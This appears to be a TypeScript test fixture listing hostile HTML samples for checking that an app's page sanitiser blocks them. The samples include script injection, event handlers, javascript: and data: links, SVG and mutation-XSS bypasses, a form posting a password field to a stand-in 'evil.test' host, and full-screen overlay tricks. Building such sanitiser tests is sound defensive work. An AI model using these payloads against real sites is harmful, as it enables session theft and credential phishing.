/**
 * HTML texts that try to run code or leave the app when shown; each would set window.__pwned.
 * Shared by the unit test and the browser journey of the HTML page.
 */
export const HOSTILE_HTML: readonly { name: string; html: string }[] = [
  { name: 'script tag', html: '<p>协议</p><script>window.__pwned = "script"</script>' },
  { name: 'script with odd case and source', html: '<ScRiPt src="data:text/javascript,window.__pwned=1"></ScRiPt>' },
  { name: 'img onerror', html: '<img src="x:broken" onerror="window.__pwned = \'onerror\'">' },
  { name: 'body onload', html: '<body onload="window.__pwned = \'onload\'"><p>x</p></body>' },
  { name: 'handler on a plain tag', html: '<div onmouseover="window.__pwned=1" onclick="window.__pwned=1">悬停</div>' },
  { name: 'javascript: link', html: '<a id="js-link" href="javascript:window.__pwned=\'link\'">点我</a>' },
  { name: 'javascript: link hidden by blanks', html: '<a id="js-link-2" href=" jav&#x09;ascript:window.__pwned=1">点我</a>' },
  { name: 'data: html link', html: '<a id="data-link" href="data:text/html,<script>opener.__pwned=1</script>">点我</a>' },
  { name: 'data: on an iframe', html: '<iframe src="data:text/html,<script>parent.__pwned=1</script>"></iframe>' },
  { name: 'svg with script', html: '<svg xmlns="http://www.w3.org/2000/svg"><script>window.__pwned="svg"</script><circle r="4"/></svg>' },
  { name: 'svg onload', html: '<svg onload="window.__pwned=\'svg-onload\'"><rect width="4" height="4"/></svg>' },
  { name: 'svg link', html: '<svg><a xlink:href="javascript:window.__pwned=1"><text y="10">x</text></a></svg>' },
  { name: 'object and embed', html: '<object data="javascript:window.__pwned=1"></object><embed src="javascript:window.__pwned=1">' },
  { name: 'meta refresh', html: '<meta http-equiv="refresh" content="0;url=javascript:window.__pwned=1">' },
  { name: 'style sheet over the app', html: '<style>body{display:none}</style><p>样式</p>' },
  { name: 'form posting elsewhere', html: '<form action="https://evil.test/steal"><input name="pwd"><button>提交</button></form>' },
  { name: 'mutation through noscript', html: '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>">' },
  { name: 'math mutation', html: '<math><mtext><table><mglyph><style><img src=x onerror=window.__pwned=1>' },
]

/** HTML texts that try to draw over the app: a journey checks that the title bar stays on top and tappable. */
export const COVERING_HTML: readonly { name: string; html: string }[] = [
  { name: 'fixed full screen', html: '<div id="cover" style="position:fixed;inset:0;z-index:2147483647;background:#f00">假页面</div>' },
  { name: 'fixed in capitals with !important', html: '<div id="cover" style="POSITION: FIXED !important; top:0; left:0; width:100vw; height:100vh; z-index:2147483647; background:#f00">假页面</div>' },
  { name: 'sticky', html: '<div id="cover" style="position:-webkit-sticky;position:sticky;top:0;height:100vh;z-index:2147483647;background:#f00">假页面</div>' },
  { name: 'absolute pulled outside', html: '<div id="cover" style="position:absolute;top:-500px;left:0;width:100vw;height:200vh;z-index:2147483647;background:#f00">假页面</div>' },
  { name: 'negative margins', html: '<div id="cover" style="margin:-400px -100px 0;height:200vh;background:#f00;position:relative;z-index:2147483647">假页面</div>' },
  { name: 'escaped position', html: '<div id="cover" style="posi\\tion:fi\\xed;inset:0;z-index:2147483647;background:#f00">假页面</div>' },
]
